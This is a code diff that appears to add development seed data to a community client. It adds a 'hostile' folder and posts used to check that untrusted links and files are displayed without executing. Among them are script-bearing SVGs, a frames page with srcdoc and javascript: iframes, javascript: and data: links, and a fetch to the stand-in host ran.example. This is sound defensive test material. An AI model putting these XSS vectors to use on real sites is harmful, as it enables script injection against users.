@@ -26,6 +26,40 @@ export const seededGifSize = { width: 120, height: 80 } as const;
 const drawing = (width: number, height: number, shapes: string) =>
   `<svg xmlns="http://www.w3.org/2000/svg" width="${width}" height="${height}" viewBox="0 0 ${width} ${height}">${shapes}</svg>`;
 
+/** The outside host a hostile file's code would ask, and the window member it would set, had it run. */
+export const hostileSignal = { host: "ran.example", marker: "hostileRan" } as const;
+
+// what each hostile file runs, if anything lets it: a dialog, a mark on the window it can reach, an outside request
+const hostilePayload = (name: string): string =>
+  `alert('${name} ran');` +
+  `try { window.top.${hostileSignal.marker} = '${name}'; } catch (error) {}` +
+  `window.${hostileSignal.marker} = '${name}';` +
+  `fetch('http://${hostileSignal.host}/${name}').catch(function () {});`;
+
+/** Hostile files of the network's folder: an SVG with scripts, a page of frames, a picture far larger than a page. */
+export const hostileFolder: Readonly<Record<string, string>> = {
+  "scripted-picture.svg": drawing(
+    240,
+    160,
+    `<rect width="240" height="160" fill="#c9e4c5" onload="${hostilePayload("svg-onload").replace(/'/g, "&apos;")}"/>` +
+      `<script>${hostilePayload("svg-script")}</script>`,
+  ),
+  "frames.html": [
+    '<!doctype html><html lang="en"><head><meta charset="utf-8"><title>A page of frames</title>',
+    `<meta http-equiv="refresh" content="0; url=http://${hostileSignal.host}/refresh">`,
+    `<script>${hostilePayload("frames-page")}</script></head><body><h1>A page of frames</h1>`,
+    `<iframe src="http://${hostileSignal.host}/frame"></iframe>`,
+    `<iframe srcdoc="<script>${hostilePayload("srcdoc").replace(/'/g, "&apos;")}</script>"></iframe>`,
+    `<iframe src="javascript:${hostilePayload("frame-src").replace(/"/g, "&quot;")}"></iframe>`,
+    "</body></html>",
+  ].join(""),
+  "huge-picture.svg": drawing(
+    24000,
+    16000,
+    '<rect width="24000" height="16000" fill="#9bb7d4"/><circle cx="12000" cy="8000" r="6000" fill="#f2d0a4"/>',
+  ),
+};
+
 /**
  * The network's own folder of files, served by its gateway: a web page that names its picture in "og:image", a page
  * without picture, and a file of each media kind (pictures, an animated GIF, a film, a sound, a document).
@@ -64,7 +98,26 @@ export const mediaFolder: Readonly<Record<string, string | Uint8Array>> = {
     200,
     '<rect width="300" height="200" fill="#b3262d"/><path d="M40 160 L150 30 L260 160 Z" fill="#f7a35c"/>',
   ),
+  ...hostileFolder,
 };
+
+/** Posts whose links and files must be shown without running anything, off Home. */
+export const hostilePosts: readonly SeedPost[] = [
+  { title: "A link that is a script", link: `javascript:${hostilePayload("javascript-link")}`, hoursAgo: 1.5 },
+  {
+    title: "A link that is a page of data",
+    link: `data:text/html;base64,${Buffer.from(`<script>${hostilePayload("data-html")}</script>`).toString("base64")}`,
+    hoursAgo: 2,
+  },
+  {
+    title: "A link that is a picture of data",
+    link: `data:image/svg+xml;base64,${Buffer.from(hostileFolder["scripted-picture.svg"] as string).toString("base64")}`,
+    hoursAgo: 3,
+  },
+  { title: "A picture with a script inside", folderFile: "scripted-picture.svg", hoursAgo: 4 },
+  { title: "A page full of frames", folderFile: "frames.html", hoursAgo: 5 },
+  { title: "A picture larger than any screen", folderFile: "huge-picture.svg", hoursAgo: 6 },
+];
 
 /** A reply and the replies under it. */
 export interface SeedReply {
@@ -307,5 +360,14 @@ export const developmentSeeds: readonly SeedCommunity[] = [
     autoSubscribe: false,
     challenge: { challenge: "Type the word long to publish (answer: long)", answer: "long" },
     posts: numberedPosts(longFeedSize, longFeedPinned),
+  },
+  {
+    name: "odd-links",
+    title: "Odd links",
+    description: "Links and files that a reader's client shows and never runs.",
+    tags: ["topic"],
+    autoSubscribe: false,
+    challenge: { challenge: "Type the word odd to publish (answer: odd)", answer: "odd" },
+    posts: hostilePosts,
   },
 ];
